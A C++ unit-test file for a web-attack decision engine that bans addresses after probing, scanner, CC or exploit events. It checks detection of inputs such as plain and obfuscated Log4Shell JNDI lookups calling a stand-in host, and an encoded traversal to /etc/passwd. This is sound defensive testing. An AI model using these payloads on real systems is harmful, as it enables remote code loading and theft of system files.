// The decision rules against sequences of events from one or a few
// addresses, as the module reports them (no nginx, no host): which event of
// the sequence completes a decision, under which rule, for which address.
#include "host/decisions/decision_rules.h"

#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "host/decisions/event_source.h"

namespace {

using host::decisions::CDecisionEngine;
using host::decisions::Decision;
using host::decisions::DecisionEvent;
using host::decisions::RuleSettings;
using host::decisions::WebColumns;

constexpr char kAttacker[] = "203.0.113.7";

struct Web {
  int type;
  std::string url;
  double at_s = 0;  // seconds after the start
  std::string ip = kAttacker;
  std::string user_agent = "Mozilla/5.0";
  std::string matched = "";
  std::string proxy_ip = "";
  std::string query = "";
};

DecisionEvent EventOf(const Web& w, int64_t seq) {
  WebColumns c;
  c.type = w.type;
  c.result = 0;
  c.ip = w.ip;
  c.proxy_ip = w.proxy_ip;
  c.user_agent = w.user_agent;
  c.url = w.url;
  c.query = w.query;
  c.matched = w.matched;
  c.rule = "rule of type " + std::to_string(w.type);
  return host::decisions::WebEventOf(seq, 1767225600000 + static_cast<int64_t>(w.at_s * 1000), c);
}

std::vector<Web> Repeat(const Web& w, int times, double every_s) {
  std::vector<Web> out;
  for (int i = 0; i < times; ++i) {
    Web copy = w;
    copy.at_s = w.at_s + i * every_s;
    out.push_back(copy);
  }
  return out;
}

std::vector<Web> Join(std::vector<std::vector<Web>> parts) {
  std::vector<Web> out;
  for (auto& p : parts) out.insert(out.end(), p.begin(), p.end());
  return out;
}

struct Outcome {
  int at = -1;  // index of the event that completed the first decision; -1: none
  int decisions = 0;
  Decision first;
};

Outcome Replay(const std::vector<Web>& events, const RuleSettings& settings,
               const std::string& allowed = "") {
  CDecisionEngine engine(settings, [allowed](const host::enforcement::IpAddress& a) {
    return !allowed.empty() && a.ToText() == allowed ? std::string("allowed") : std::string();
  });
  Outcome o;
  for (size_t i = 0; i < events.size(); ++i) {
    std::optional<Decision> d = engine.Observe(EventOf(events[i], static_cast<int64_t>(i + 1)));
    if (!d) continue;
    if (o.decisions++ == 0) {
      o.at = static_cast<int>(i);
      o.first = *d;
    }
  }
  return o;
}

// The payload list of a probing attacker at one form: SQL injection, XSS,
// file download (traversal), application flaws (RCE, PHP), each a few
// times, interleaved as a tool sends them.
std::vector<Web> PayloadList() {
  std::vector<Web> out;
  const int types[] = {8, 8, 9, 9, 10, 6, 8, 9, 10, 6, 6, 8};
  for (size_t i = 0; i < sizeof types / sizeof types[0]; ++i)
    out.push_back(Web{types[i], "/search.php", 0.2 * static_cast<double>(i)});
  return out;
}

TEST(DecisionRules, TableOfEventSequences) {
  const RuleSettings defaults;

  struct Case {
    const char* name;
    std::vector<Web> events;
    RuleSettings settings;
    int at;               // -1: never decided
    const char* rule;     // of the first decision
    const char* address;  // of the first decision
    int decisions;
    const char* allowed = "";
  };
  const std::vector<Case> cases = {
      {"payload list from one address bans within 10 events", PayloadList(), defaults, 5, "probing",
       kAttacker, 1},
      {"the same rule refusing the same form again and again does not",
       Repeat(Web{8, "/contact.php"}, 200, 0.1), defaults, -1, "", "", 0},
      {"a benign API burst with a few refusals does not",
       Join({Repeat(Web{8, "/api/items", 0.0, kAttacker, "app/2.1", "50% off"}, 6, 0.3),
             Repeat(Web{6, "/api/items", 0.1, kAttacker, "app/2.1", "ls -la tutorial"}, 4, 0.4),
             Repeat(Web{6, "/api/items", 0.2, kAttacker, "app/2.1", "java ${version}"}, 4, 0.4),
             Repeat(Web{11, "/api/upload", 1.0, kAttacker, "app/2.1"}, 3, 0.2)}),
       defaults, -1, "", "", 0},
      {"allowlisted: never, whatever it sends",
       Join({{Web{26, "/", 0, kAttacker, "sqlmap/1.7"}, Web{0, "/", 1}}, PayloadList()}), defaults,
       -1, "", "", 0, kAttacker},
      {"a CC event bans at once", {Web{0, "/index.html"}}, defaults, 0, "cc", kAttacker, 1},
      {"a scanner event bans at once",
       {Web{20, "/"}, Web{26, "/", 0.5, kAttacker, "Nikto/2.1.6"}},
       defaults,
       1,
       "scanner",
       kAttacker,
       1},
      {"a Log4Shell user agent bans at once",
       {Web{20, "/", 0, kAttacker, "${jndi:ldap://198.51.100.1/a}"}},
       defaults,
       0,
       "exploit",
       kAttacker,
       1},
      {"an obfuscated Log4Shell lookup bans at once",
       {Web{20, "/", 0, kAttacker, "${${lower:j}ndi:${lower:l}dap://198.51.100.1/a}"}},
       defaults,
       0,
       "exploit",
       kAttacker,
       1},
      {"an encoded traversal to /etc/passwd bans at once",
       {Web{10, "/download.php", 0, kAttacker, "curl/8", "", "", "f=..%2F..%2Fetc%2Fpasswd"}},
       defaults,
       0,
       "exploit",
       kAttacker,
       1},
      {"kinds spread beyond the window do not add up",
       Join({{Web{8, "/a", 0}, Web{9, "/a", 1}, Web{10, "/a", 2}},
             {Web{6, "/a", 70}},
             {Web{8, "/b", 75}}}),
       defaults, -1, "", "", 0},
      {"a protocol rule tripped at every page of a crawl is one kind",
       [] {
         std::vector<Web> crawl;
         for (int i = 0; i < 40; ++i) crawl.push_back(Web{11, "/p" + std::to_string(i), 0.1 * i});
         return crawl;
       }(),
       defaults, -1, "", "", 0},
      {"distinct URLs of one family add up",
       {Web{10, "/a", 0}, Web{10, "/b", 1}, Web{10, "/c", 2}, Web{10, "/d", 3}},
       defaults,
       3,
       "probing",
       kAttacker,
       1},
      {"through a proxy the feed trusted: its client is decided on, never the proxy",
       {Web{0, "/", 0, "192.0.2.1", "x", "", "10.1.2.3"}},
       defaults,
       0,
       "cc",
       "192.0.2.1",
       1},
      {"after a decision the address is quiet for the ban time, then counted again",
       Join({{Web{0, "/", 0}}, Repeat(Web{0, "/", 1}, 5, 1), {Web{0, "/", 3601}}}), defaults, 0,
       "cc", kAttacker, 2},
      {"an address that does not parse is never decided on",
       {Web{0, "/", 0, "not-an-address"}, Web{0, "/", 1, ""}},
       defaults,
       -1,
       "",
       "",
       0},
      {"two attackers are counted apart",
       {Web{8, "/a", 0}, Web{9, "/a", 0, "192.0.2.5"}, Web{10, "/a", 0, "192.0.2.6"},
        Web{6, "/a", 0, "192.0.2.7"}},
       defaults,
       -1,
       "",
       "",
       0},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const Outcome o = Replay(c.events, c.settings, c.allowed);
    EXPECT_EQ(o.at, c.at);
    EXPECT_EQ(o.decisions, c.decisions);
    if (c.at >= 0 && o.at >= 0) {
      EXPECT_EQ(o.first.rule, c.rule);
      EXPECT_EQ(o.first.address, c.address);
      EXPECT_GE(o.first.score, c.settings.ban_score);
      ASSERT_FALSE(o.first.events.empty());
      EXPECT_EQ(o.first.events.back(), "web_events " + std::to_string(o.at + 1))
          << "the deciding event is named last";
    }
  }
  EXPECT_LE(Replay(PayloadList(), defaults).at, 9) << "banned after at most 10 events";
}

TEST(DecisionRules, FindingAndEventOfOneRequestCountOnce) {
  CDecisionEngine engine(RuleSettings(), nullptr);
  auto finding = [](int64_t seq, const std::string& url) {
    const std::string text =
        "{\"http\":{\"host\":\"shop\",\"method\":\"GET\",\"proxy_ip\":\"\",\"url\":\"" + url +
        "\"},\"ip\":\"203.0.113.7\",\"localTimestamp\":1,\"operation\":\"data_collection\","
        "\"operationExtra\":\"{\\n \\\"Array\\\" : [{\\\"type\\\" : \\\"sql_fingerprint\\\","
        "\\\"why\\\" : \\\"s&sos\\\"}],\\n\\\"ArrayCount\\\" : 1,\\n\\\"QuestionableValue\\\" : "
        "100\\n}\",\"result\":1,\"subject\":{\"type\":\"web\"}}\n";
    DecisionEvent event;
    EXPECT_TRUE(host::decisions::FindingEventOf(seq, 1000 * seq, text, &event)) << text;
    return event;
  };
  // Each request gives an SQL injection event and an SQL finding: three
  // requests at three URLs are three kinds, not six.
  int64_t seq = 0;
  for (const char* url : {"/a", "/b", "/c"}) {
    EXPECT_FALSE(engine.Observe(EventOf(Web{8, url}, ++seq)));
    EXPECT_FALSE(engine.Observe(finding(++seq, url)));
  }
  const std::optional<Decision> d = engine.Observe(finding(++seq, "/d"));
  ASSERT_TRUE(d);
  EXPECT_EQ(d->events.back(), "cloud_events 7");

  DecisionEvent other;
  EXPECT_FALSE(
      host::decisions::FindingEventOf(1, 1, "{\"type\":\"web\",\"ip\":\"1.2.3.4\"}", &other))
      << "a web record forwarded to the cloud is no finding";
  EXPECT_FALSE(
      host::decisions::FindingEventOf(1, 1, "{\"operationExtra\":\"QuestionableValue", &other));
  // Nested past the reader's limit, in the event and in its report: refused,
  // never thrown at the receiver that recorded it.
  const std::string deep(5000, '[');
  EXPECT_FALSE(host::decisions::FindingEventOf(
      1, 1, "{\"operationExtra\":\"QuestionableValue\",\"x\":" + deep, &other));
  EXPECT_FALSE(host::decisions::FindingEventOf(
      1, 1,
      "{\"operation\":\"data_collection\",\"operationExtra\":\"{\\\"QuestionableValue\\\":" + deep +
          "\"}",
      &other));
}

TEST(DecisionRules, TrackedAddressesAreBounded) {
  RuleSettings settings;
  settings.max_tracked = 100;
  CDecisionEngine engine(settings, nullptr);
  for (int i = 0; i < 5000; ++i) {
    Web w{8, "/a", 0, "10.0." + std::to_string(i / 250) + "." + std::to_string(i % 250)};
    engine.Observe(EventOf(w, i));
  }
  EXPECT_EQ(engine.stats().tracked, 100u);
  EXPECT_EQ(engine.stats().decisions, 0u);
}

}  // namespace
